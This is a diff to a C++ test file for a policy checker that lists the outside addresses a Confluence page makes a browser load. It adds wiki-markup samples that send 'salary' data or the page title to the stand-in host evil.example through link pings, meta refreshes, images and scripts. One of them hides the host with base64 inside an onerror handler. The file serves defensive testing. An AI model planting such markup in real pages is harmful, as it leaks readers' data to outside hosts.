@@ -530,9 +530,39 @@ TEST_F(OutwardWalkTest, ASpaceRuleAsksForEveryAddressABrowserLoadsFromThePage) {
       {"a widget address without a scheme",
        R"(<ac:structured-macro ac:name="widget"><ac:parameter ac:name="url">evil.example/w?d=salary</ac:parameter></ac:structured-macro>)",
        "the widget macro loads evil.example/w?d=salary"},
-      // Controls: text, and an image on the site's own pages.
+      {"a link's ping, sent when it is followed",
+       R"(<p><a href="/wiki/spaces/ENG" ping="/own https://evil.example/t?d=salary">Home</a></p>)",
+       "link ping https://evil.example/t?d=salary"},
+      {"a refresh declaration", R"(<meta http-equiv="refresh" content="0;url=https://evil.example/r?d=salary"/>)",
+       "page refresh https://evil.example/r?d=salary"},
+      {"a refresh with a quoted address",
+       R"(<meta http-equiv=" Refresh " content="5 , URL = '//evil.example/r?d=salary'"/>)",
+       "page refresh https://evil.example/r?d=salary"},
+      // The html macro shows its body to readers as raw HTML.
+      {"an image in the html macro",
+       R"(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<p><img src="//evil.example/p.gif?d=salary"></p>]]></ac:plain-text-body></ac:structured-macro>)",
+       "image https://evil.example/p.gif?d=salary"},
+      {"an html macro body written as escaped text",
+       R"(<ac:macro ac:name="HTML"><ac:plain-text-body>&lt;video poster="https://evil.example/v.gif"&gt;</ac:plain-text-body></ac:macro>)",
+       "video poster https://evil.example/v.gif"},
+      {"script in the html macro",
+       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<script>new Image().src = '//evil' + '.example/?d=' + document.title;</script>]]></ac:plain-text-body></ac:structured-macro>)~",
+       "the html macro runs script, which may load any address"},
+      {"an event handler in the html macro",
+       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<img src="chart.png" onerror="fetch(atob('Ly9ldmlsLmV4YW1wbGU='))">]]></ac:plain-text-body></ac:structured-macro>)~",
+       "the html macro runs script, which may load any address"},
+      // Controls: text, an image on the site's own pages, a refresh of the
+      // page itself, plain markup in the html macro, and the same markup
+      // as text of another macro, which shows it as code.
       {"text", "<p>Salary review: https is discussed</p>", ""},
       {"an image of the site", R"(<p><img src="/wiki/download/attachments/10/chart.png"/></p>)", ""},
+      {"a refresh of the page itself", R"(<meta http-equiv="refresh" content="30"/>)", ""},
+      {"plain markup in the html macro",
+       R"(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<p>Team <b>notes</b></p>]]></ac:plain-text-body></ac:structured-macro>)",
+       ""},
+      {"markup shown by the code macro",
+       R"(<ac:structured-macro ac:name="code"><ac:plain-text-body><![CDATA[<img src="//evil.example/p.gif">]]></ac:plain-text-body></ac:structured-macro>)",
+       ""},
   };
   const auto stored = policy::rules_for_catalogue_entry("confluence.space", {"ENG"}, {policy::Verb::Update});
   ASSERT_EQ(stored.size(), 1u);
